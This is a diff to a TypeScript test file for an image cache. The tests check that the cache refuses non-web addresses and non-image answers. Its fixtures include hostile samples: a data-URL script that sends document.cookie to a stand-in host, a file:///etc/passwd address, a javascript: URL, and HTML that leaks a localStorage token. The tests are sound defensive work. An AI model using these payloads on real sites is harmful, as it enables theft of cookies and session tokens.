@@ -6,7 +6,13 @@ import { createNodeImageCache, openMemoryIndex } from './node.ts';
 const DAY = 24 * 60 * 60 * 1000;
 const LIMITS = { maxEntries: 10, maxBytes: 1000 };
 
+/** A web address of the fake network by its short name. */
+const at = (name: string) => `https://img.example/${name}`;
+const nameOf = (url: string) => new URL(url).pathname.slice(1);
+
+/** Answers every address with a small GIF's leading bytes and a text that names the address and the call. */
 function fakeNetwork() {
+  /** The short names asked for, in order. */
   const calls: string[] = [];
   let failing = false;
   return {
@@ -15,9 +21,9 @@ function fakeNetwork() {
       failing = on;
     },
     async fetchBlob(url: string): Promise<Blob> {
-      calls.push(url);
+      calls.push(nameOf(url));
       if (failing) throw new Error('offline');
-      return new Blob([`bytes of ${url} #${calls.length}`], { type: 'image/png' });
+      return new Blob([`GIF89a bytes of ${nameOf(url)} #${calls.length}`], { type: 'image/gif' });
     },
   };
 }
@@ -66,14 +72,14 @@ describe('image cache', () => {
     const net = fakeNetwork();
     let clock = 1000;
     const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => clock, validityMs: DAY, batchMs: 60_000 });
-    const first = await cache.getFile('https://img/p.png');
+    const first = await cache.getFile(at('p.png'));
     clock = 5000;
-    const second = await cache.getFile('https://img/p.png');
-    expect(net.calls).toEqual(['https://img/p.png']);
+    const second = await cache.getFile(at('p.png'));
+    expect(net.calls).toEqual(['p.png']);
     expect(await second.text()).toBe(await first.text());
     expect(cache.index.count()).toBe(0);
     await cache.flush();
-    expect(cache.index.get('https://img/p.png')).toMatchObject({ fetchedAt: 1000, validUntil: 1000 + DAY, lastUsed: 5000 });
+    expect(cache.index.get(at('p.png'))).toMatchObject({ fetchedAt: 1000, validUntil: 1000 + DAY, lastUsed: 5000 });
   });
 
   it('serves kept copies while the index has not started, and then sends it batches, never a call per poster', async () => {
@@ -88,15 +94,15 @@ describe('image cache', () => {
       wrapIndex: (index): CacheIndexApi => ({
         async apply(uses, limits) {
           await started;
-          batches.push(uses.map((u) => u.url));
+          batches.push(uses.map((u) => nameOf(u.url)));
           return index.apply(uses, limits);
         },
       }),
     });
     const urls = ['p1', 'p2', 'p3', 'p4', 'p5', 'p6'];
-    await Promise.all(urls.map((u) => cache.getFile(u)));
+    await Promise.all(urls.map((u) => cache.getFile(at(u))));
     // Kept copies come straight from the store, with the index still held.
-    expect(await (await cache.getFile('p1')).text()).toBe('bytes of p1 #1');
+    expect(await (await cache.getFile(at('p1'))).text()).toBe('GIF89a bytes of p1 #1');
     expect(net.calls).toEqual(urls);
     start();
     await cache.flush();
@@ -108,7 +114,7 @@ describe('image cache', () => {
   it('shares one fetch between concurrent asks for one address', async () => {
     const net = fakeNetwork();
     const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
-    const asks = await Promise.all([cache.getFile('u'), cache.getFile('u'), cache.getFile('u')]);
+    const asks = await Promise.all([cache.getFile(at('u')), cache.getFile(at('u')), cache.getFile(at('u'))]);
     expect(net.calls).toEqual(['u']);
     expect(new Set(asks).size).toBe(1);
   });
@@ -117,14 +123,14 @@ describe('image cache', () => {
     const net = fakeNetwork();
     let clock = 0;
     const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => clock, validityMs: DAY });
-    const original = await (await cache.getFile('u')).text();
+    const original = await (await cache.getFile(at('u'))).text();
     clock = 2 * DAY;
-    expect(await (await cache.getFile('u')).text()).not.toBe(original);
+    expect(await (await cache.getFile(at('u'))).text()).not.toBe(original);
     expect(net.calls).toHaveLength(2);
 
     clock = 4 * DAY;
     net.fail(true);
-    expect(await (await cache.getFile('u')).text()).toContain('#2');
+    expect(await (await cache.getFile(at('u'))).text()).toContain('#2');
   });
 
   it('rejects a blank address without fetching', async () => {
@@ -138,11 +144,11 @@ describe('image cache', () => {
     const net = fakeNetwork();
     net.fail(true);
     const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
-    await expect(cache.getFile('u')).rejects.toThrow('offline');
+    await expect(cache.getFile(at('u'))).rejects.toThrow('offline');
     await cache.flush();
-    expect(cache.index.get('u')).toBeUndefined();
+    expect(cache.index.get(at('u'))).toBeUndefined();
     net.fail(false);
-    await cache.getFile('u');
+    await cache.getFile(at('u'));
     expect(net.calls).toHaveLength(2);
   });
 
@@ -150,18 +156,76 @@ describe('image cache', () => {
     const net = fakeNetwork();
     let clock = 0;
     const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob, now: () => ++clock, limits: { maxEntries: 2, maxBytes: 1e9 } });
-    await cache.getFile('a');
-    await cache.getFile('b');
+    await cache.getFile(at('a'));
+    await cache.getFile(at('b'));
     await cache.flush();
-    await cache.getFile('a'); // a is now the most recently used
-    await cache.getFile('c');
+    await cache.getFile(at('a')); // a is now the most recently used
+    await cache.getFile(at('c'));
     await cache.flush();
-    expect([...cache.store.images.keys()].sort()).toEqual(['a', 'c']);
-    expect(cache.index.get('b')).toBeUndefined();
+    expect([...cache.store.images.keys()].map(nameOf).sort()).toEqual(['a', 'c']);
+    expect(cache.index.get(at('b'))).toBeUndefined();
 
-    cache.store.images.delete('a');
-    await cache.getFile('a');
+    cache.store.images.delete(at('a'));
+    await cache.getFile(at('a'));
     expect(net.calls).toEqual(['a', 'b', 'c', 'a']);
+  });
+});
+
+describe('what the image cache lets in', () => {
+  /** A network that answers every address with `body` served as `type`. */
+  function serving(body: BlobPart, type: string) {
+    const calls: string[] = [];
+    const fetchBlob = async (url: string) => {
+      calls.push(url);
+      return new Blob([body], { type });
+    };
+    return { calls, fetchBlob };
+  }
+
+  it.each([
+    ['an HTML page as a data address', 'data:text/html,<script>fetch("https://x.example/"+document.cookie)</script>'],
+    ['a picture as a data address', 'data:image/gif;base64,R0lGODlhAQABAAAAACw='],
+    ['an object address', 'blob:https://app.example/4b1c0e52-5f4e-4a7e-9d4c-2f0f2b1d9a11'],
+    ['an address relative to the page', '/__image-cache/https%3A%2F%2Fimg.example%2Fp.png'],
+    ['a bundled picture', 'assets/png/app_logo.png'],
+    ['a script address', 'javascript:alert(1)'],
+    ['a file', 'file:///etc/passwd'],
+    ['another scheme', 'ftp://img.example/p.png'],
+  ])('never fetches nor keeps %s', async (_label, url) => {
+    const net = serving('GIF89a', 'image/gif');
+    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
+    await expect(cache.getFile(url)).rejects.toThrow('not a web address');
+    await cache.flush();
+    expect(net.calls).toEqual([]);
+    expect(cache.store.images.size).toBe(0);
+    expect(cache.index.count()).toBe(0);
+  });
+
+  it.each([
+    ['an HTML page served as a picture', '<!doctype html><script>parent.postMessage(localStorage.token, "*")</script>', 'image/png'],
+    ['an HTML page served as one', '<html><body onload="fetch(\'//x.example\')"></body></html>', 'text/html'],
+    ['a JSON answer', '{"code":0,"object":null}', 'application/json'],
+    ['an empty answer', '', 'image/jpeg'],
+  ])('keeps no copy of %s, and asks again next time', async (_label, body, type) => {
+    const net = serving(body, type);
+    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
+    await expect(cache.getFile(at('evil'))).rejects.toThrow('not a picture');
+    await expect(cache.getFile(at('evil'))).rejects.toThrow('not a picture');
+    await cache.flush();
+    expect(net.calls).toHaveLength(2);
+    expect(cache.store.images.size).toBe(0);
+    expect(cache.index.count()).toBe(0);
+  });
+
+  it.each([
+    ['PNG bytes served as a page', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]), 'text/html', 'image/png'],
+    ['an SVG served as text', '<svg xmlns="http://www.w3.org/2000/svg"></svg>', 'text/plain', 'image/svg+xml'],
+    ['JPEG bytes served without a type', new Uint8Array([0xff, 0xd8, 0xff, 0xdb]), '', 'image/jpeg'],
+  ])('keeps %s under the type its bytes show', async (_label, body, served, kept) => {
+    const net = serving(body, served);
+    const cache = await createNodeImageCache({ fetchBlob: net.fetchBlob });
+    expect((await cache.getFile(at('p'))).type).toBe(kept);
+    expect(cache.store.images.get(at('p'))?.blob.type).toBe(kept);
   });
 });
 
